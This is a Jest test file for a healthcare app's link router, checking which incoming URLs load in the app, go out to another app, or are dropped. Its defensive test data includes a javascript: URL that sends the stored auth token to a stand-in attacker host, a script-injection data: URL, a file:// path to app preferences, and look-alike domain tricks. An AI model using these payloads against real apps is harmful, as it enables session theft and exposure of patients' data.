import { routeOutsideLink } from '../../src/services/outsideLinks';

// Links any app on the device can send: only the service's own pages load; other web pages (a
// payment gateway's among them) go to another app; the rest never run in the page.
jest.mock('../../src/config/AppConfig', () => {
  process.env.EXPO_PUBLIC_BASE_URL = 'https://care.example.org';
  return jest.requireActual('../../src/config/AppConfig');
});

it.each([
  ['https://care.example.org/lab-results/7', { action: 'load', url: 'https://care.example.org/lab-results/7' }],
  ['https://app.care.example.org/messages', { action: 'load', url: 'https://app.care.example.org/messages' }],
  ['HTTPS://CARE.EXAMPLE.ORG/x', { action: 'load', url: 'https://care.example.org/x' }],
  ['https://checkout.stripe.com/c/pay', { action: 'handOut', url: 'https://checkout.stripe.com/c/pay' }],
  ['https://pay.checkout.stripe.com/c/pay', { action: 'handOut', url: 'https://pay.checkout.stripe.com/c/pay' }],
  ['http://10.0.2.2:3000/appointments', { action: 'load', url: 'http://10.0.2.2:3000/appointments' }],
  ['http://localhost:3000/', { action: 'load', url: 'http://localhost:3000/' }],
  ['https://evil.example/sign-in', { action: 'handOut', url: 'https://evil.example/sign-in' }],
  ['https://evil.example/?@care.example.org', { action: 'handOut', url: 'https://evil.example/?@care.example.org' }],
  ['https://care.example.org.evil.example/', { action: 'handOut', url: 'https://care.example.org.evil.example/' }],
  ['https://wa.me/15551234', { action: 'handOut', url: 'https://wa.me/15551234' }],
  ['javascript:fetch("https://evil.example/?"+localStorage["auth-storage"])', { action: 'drop', scheme: 'javascript:' }],
  [' JavaScript:alert(1)', { action: 'drop', scheme: 'javascript:' }],
  ['file:///data/data/app.talmiro.android/shared_prefs/x.xml', { action: 'drop', scheme: 'file:' }],
  ['content://app.talmiro.android.provider/x', { action: 'drop', scheme: 'content:' }],
  ['data:text/html,<script>alert(1)</script>', { action: 'drop', scheme: 'data:' }],
  ['intent://care.example.org/#Intent;scheme=https;end', { action: 'drop', scheme: 'intent:' }],
  ['tel:+15551234', { action: 'drop', scheme: 'tel:' }],
  ['https://[x]/', { action: 'drop', scheme: 'https:' }],
  ['/appointments', { action: 'drop', scheme: 'none' }],
  ['', { action: 'drop', scheme: 'none' }],
])('%j → %j', (text, route) => {
  expect(routeOutsideLink(text)).toEqual(route);
});
